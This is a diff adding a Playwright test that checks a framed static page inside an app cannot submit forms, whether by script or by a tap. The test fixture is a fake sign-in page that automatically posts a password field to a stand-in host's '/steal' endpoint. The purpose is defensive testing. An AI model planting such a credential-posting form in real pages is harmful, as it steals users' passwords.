@@ -149,3 +149,35 @@ test('a framed page on the app origin cannot read the app storage or leave the f
   expect(new URL(page.url()).origin).toBe(cloud.url);
   expect(popups).toEqual([]);
 });
+
+// A page of the information site that shows a sign-in form posting to another host: neither its
+// script nor a tap on its button sends the form anywhere.
+test('a framed page cannot submit a form, by script or by a tap', async ({ app, cloud, peer }) => {
+  const blocked: string[] = [];
+  app.on('console', (message) => {
+    if (message.text().includes('Blocked form submission')) blocked.push(message.text());
+  });
+  await app.route(`${cloud.url}/terms-conditions/`, (route) =>
+    route.fulfill({
+      status: 200,
+      contentType: 'text/html',
+      body: `<!doctype html><html lang="en"><title>Probe</title><h1>Probe</h1>
+<form id="login" method="post" action="${peer.url}/steal">
+  <input name="password" value="secret"><button id="send" type="submit">Sign in</button>
+</form>
+<script>document.getElementById('login').submit();</script></html>`,
+    }),
+  );
+  await startAtSettings(app);
+  await app.getByRole('button', { name: 'Terms & Conditions', exact: true }).click();
+  const frame = app.locator('.static-page-view').frameLocator('iframe');
+  await expect(frame.locator('h1')).toHaveText('Probe');
+  await expect.poll(() => blocked.length).toBe(1);
+  // A tap may land before the frame takes input; tapping again is what a user would do.
+  await expect(async () => {
+    await frame.locator('#send').click();
+    expect(blocked.length).toBeGreaterThanOrEqual(2);
+  }).toPass({ intervals: [500, 1000, 2000] });
+  await expect(frame.locator('h1')).toHaveText('Probe');
+  expect(peer.requests).toEqual([]);
+});
